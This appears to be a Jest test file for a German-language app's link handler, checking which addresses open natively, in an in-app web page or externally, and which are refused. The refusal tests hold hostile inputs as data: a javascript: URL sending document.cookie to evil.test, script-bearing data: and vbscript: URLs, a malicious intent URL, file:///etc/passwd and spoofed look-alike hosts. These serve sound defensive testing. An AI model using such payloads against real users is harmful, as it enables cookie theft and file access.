/*
 * Checks how an address becomes a target of the app and which way a link then takes: native
 * screen, in-app web page, external launcher, refusal with a sentence, or nothing. The
 * `linkOeffnen` tests put recorders into the two process-wide hooks and pass in a fake screen with
 * a recording launcher. An array that stays empty therefore proves that its route was not taken.
 * The last block calls `linkWeg` alone, with fixed answers about the origin.
 */
import { linkWeg } from '../../../ansicht/zustand';
import { gleicherUrsprung } from '../../../kern/ursprung';
import type { LinkStarter, StartModus } from '../../../plattform/link';
import {
  linkOeffnen,
  webOeffner,
  zielAusAdresse,
  zielOeffner,
  type LinkOrt,
  type Ziel,
} from './links';

describe('zielAusAdresse', () => {
  // The host plays no part here, so `anderswo.example` still yields a target; `linkOeffnen` asks
  // about the origin first. Empty path segments are dropped, which makes `//nachrichten//` a
  // single segment. A tab needs exactly one segment, so `/kalender/2025` gives null, while a post
  // takes its id from the third segment and ignores what follows: `/feed/beitrag/42/kommentare`
  // gives 42.
  it.each<[string, Ziel | null]>([
    ['https://wendelfeld.de/feed/beitrag/42', { art: 'beitrag', id: 42 }],
    ['https://wendelfeld.de/feed/beitrag/42/kommentare?x=1#k', { art: 'beitrag', id: 42 }],
    ['https://wendelfeld.de/feed/beitrag/abc', null],
    ['https://wendelfeld.de/nachrichten/12', { art: 'gespraech', id: 12 }],
    ['https://wendelfeld.de/nachrichten/-3', null],
    ['https://wendelfeld.de/feed/', { art: 'reiter', name: 'feed' }],
    ['https://wendelfeld.de//nachrichten//', { art: 'reiter', name: 'nachrichten' }],
    ['https://wendelfeld.de/kalender?monat=5', { art: 'reiter', name: 'kalender' }],
    ['https://wendelfeld.de/benachrichtigungen', { art: 'reiter', name: 'glocke' }],
    ['https://wendelfeld.de/mitteilungen#neu', { art: 'reiter', name: 'glocke' }],
    ['https://wendelfeld.de/kalender/2025', null],
    ['https://wendelfeld.de/', null],
    ['https://anderswo.example/feed/beitrag/7', { art: 'beitrag', id: 7 }],
    ['/nachrichten/5', { art: 'gespraech', id: 5 }],
    ['kein link', null],
    ['', null],
  ])('%j', (adresse, ziel) => {
    expect(zielAusAdresse(adresse)).toEqual(ziel);
  });
});

describe('linkOeffnen', () => {
  const ziele: Ziel[] = [];
  const web: string[] = [];
  // Undo functions of the two hooks, kept out here so that a test can also empty the hooks itself.
  let lassen: (() => void)[] = [];

  beforeEach(() => {
    // Emptied in place, because the recorders and the assertions share these same arrays across
    // tests.
    ziele.length = 0;
    web.length = 0;
    lassen = [zielOeffner.setzen((z) => ziele.push(z)), webOeffner.setzen((a) => web.push(a))];
  });
  afterEach(() => lassen.forEach((l) => l()));

  // Builds the screen for one test with fresh logs. `antwort` is what the launcher returns, or
  // throws when it is an Error; `gezeigt` false stands for a closed screen.
  function ort(antwort: boolean | Error = true, gezeigt = true) {
    const gestartet: [string, StartModus][] = [];
    const meldungen: string[] = [];
    const starter: LinkStarter = {
      async starten(adresse, modus) {
        gestartet.push([adresse, modus]);
        if (antwort instanceof Error) throw antwort;
        return antwort;
      },
    };
    const o: LinkOrt = {
      // Uses the real origin comparison, so scheme and port count as well as the host name.
      eigen: (url) => gleicherUrsprung('https://wendelfeld.de', url),
      gezeigt: () => gezeigt,
      melden: (text) => meldungen.push(text),
      starter,
    };
    return { o, gestartet, meldungen };
  }

  it.each(['nur text', 'https://', '', '/nachrichten/5'])(
    'does nothing with %j, which is no address',
    async (adresse) => {
      const { o, gestartet, meldungen } = ort();
      await linkOeffnen(o, adresse);
      expect([gestartet, meldungen, ziele, web]).toEqual([[], [], [], []]);
    },
  );

  // The scheme is compared after trimming and lower-casing, so ` JAVASCRIPT:` is refused like
  // `javascript:`. The ftp row is on the brand host and is still refused, because the scheme is
  // checked before the origin.
  it.each([
    'javascript:alert(1)',
    ' JAVASCRIPT:fetch("https://evil.test/"+document.cookie)',
    'data:text/html,<script>alert(1)</script>',
    'vbscript:msgbox(1)',
    'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
    'file:///etc/passwd',
    'content://com.android.contacts/contacts',
    'ftp://wendelfeld.de/datei',
  ])('refuses %j with a sentence and opens nothing', async (adresse) => {
    const { o, gestartet, meldungen } = ort();
    await linkOeffnen(o, adresse);
    expect(meldungen).toEqual(['Diesen Link öffnet die App zu deiner Sicherheit nicht.']);
    expect([gestartet, ziele, web]).toEqual([[], [], []]);
  });

  it('says nothing about a refused link once the screen has closed', async () => {
    const { o, meldungen } = ort(true, false);
    await linkOeffnen(o, 'javascript:alert(1)');
    expect(meldungen).toEqual([]);
  });

  // Several of these paths match a native screen, such as `/feed/beitrag/3`, so the origin has to
  // be decided before the path is read. In the last row everything up to the `@` is user info and
  // the host is `evil.test`.
  it.each([
    'https://wendelfeld.de.evil.test/gruppen/x',
    'https://127.0.0.1.evil.test/nachrichten/12',
    'https://wendelfeld.de:8443/nachrichten/12',
    'https://wendelfeld.de:8443/gruppen/x',
    'https://localhost/gruppen/x',
    'https://wendelfeld.de@evil.test/feed/beitrag/3',
  ])('opens the look-alike %j in the browser, never in the app', async (adresse) => {
    const { o, gestartet, meldungen } = ort();
    await linkOeffnen(o, adresse);
    expect(gestartet).toEqual([[adresse, 'extern']]);
    expect([meldungen, ziele, web]).toEqual([[], [], []]);
  });

  it.each([
    'tel:+49301234567',
    'mailto:team@wendelfeld.de',
    'https://anderswo.example/seite',
    'HTTP://anderswo.example',
  ])('hands %j to the external application', async (adresse) => {
    const { o, gestartet, meldungen } = ort();
    await linkOeffnen(o, adresse);
    expect(gestartet).toEqual([[adresse, 'extern']]);
    expect([meldungen, ziele, web]).toEqual([[], [], []]);
  });

  // The origin includes the scheme, so http does not match the https brand, even for a path that
  // has a native screen.
  it.each(['http://wendelfeld.de/nachrichten/12', 'http://wendelfeld.de/gruppen/x'])(
    'sends plain http %j out of the app even on the brand host',
    async (adresse) => {
      const { o, gestartet } = ort();
      await linkOeffnen(o, adresse);
      expect(gestartet).toEqual([[adresse, 'extern']]);
      expect([ziele, web]).toEqual([[], []]);
    },
  );

  it('opens a conversation on the brand host natively', async () => {
    const { o, gestartet } = ort();
    await linkOeffnen(o, 'https://wendelfeld.de/nachrichten/12');
    expect(ziele).toEqual([{ art: 'gespraech', id: 12 }]);
    expect([gestartet, web]).toEqual([[], []]);
  });

  // `/gruppen/x` yields no target, so the own page falls through to the web hook.
  it('opens other pages of the brand host in the in-app web page', async () => {
    const { o, gestartet } = ort();
    await linkOeffnen(o, 'https://wendelfeld.de/gruppen/x');
    expect(web).toEqual(['https://wendelfeld.de/gruppen/x']);
    expect([gestartet, ziele]).toEqual([[], []]);
  });

  it('stays silent for own pages while no shell runs', async () => {
    // Empties both hooks early; the two addresses below then cover one each, web page and tab.
    // `afterEach` runs the same undos again, which changes nothing because an undo only clears its
    // own handler.
    lassen.forEach((l) => l());
    const { o, gestartet, meldungen } = ort();
    await linkOeffnen(o, 'https://wendelfeld.de/gruppen/x');
    await linkOeffnen(o, 'https://wendelfeld.de/feed');
    expect([gestartet, meldungen, ziele, web]).toEqual([[], [], [], []]);
  });

  // A false result and a rejected launch must end in the same sentence, and the rejection must not
  // escape `linkOeffnen`.
  it.each<[string, boolean | Error]>([
    ['reports failure', false],
    ['throws', new Error('kein Browser')],
  ])('tells the member when the launcher %s', async (_name, antwort) => {
    const { o, meldungen } = ort(antwort);
    await linkOeffnen(o, 'https://anderswo.example');
    expect(meldungen).toEqual(['Der Link ließ sich nicht öffnen.']);
  });

  it('says nothing when the screen closed meanwhile', async () => {
    // The launch fails here too, so only the closed screen can keep the message back.
    const { o, meldungen } = ort(false, false);
    await linkOeffnen(o, 'https://anderswo.example');
    expect(meldungen).toEqual([]);
  });
});

describe('the one link rule', () => {
  const SCHEMATA = new Set(['https', 'http', 'mailto', 'tel']);
  // The two flags are the answers to "own address" and "brand served over http". `linkOeffnen`
  // passes the same check for both; here they vary separately. The ftp row sets both to true, so
  // its null can only come from the scheme set.
  it.each([
    ['https on the brand host', 'https', true, false, 'eigen'],
    ['https elsewhere', 'https', false, false, 'extern'],
    ['plain http on the brand host of an https brand', 'http', true, false, 'extern'],
    [
      'plain http on the origin of a brand served over http (demo site)',
      'http',
      true,
      true,
      'eigen',
    ],
    ['mail', 'mailto', false, false, 'extern'],
    ['a scheme not accepted', 'ftp', true, true, null],
  ] as const)('%s goes %s', (_n, schema, eigen, httpUrsprung, weg) => {
    expect(
      linkWeg(
        schema,
        () => eigen,
        SCHEMATA,
        () => httpUrsprung,
      ),
    ).toBe(weg);
  });
});
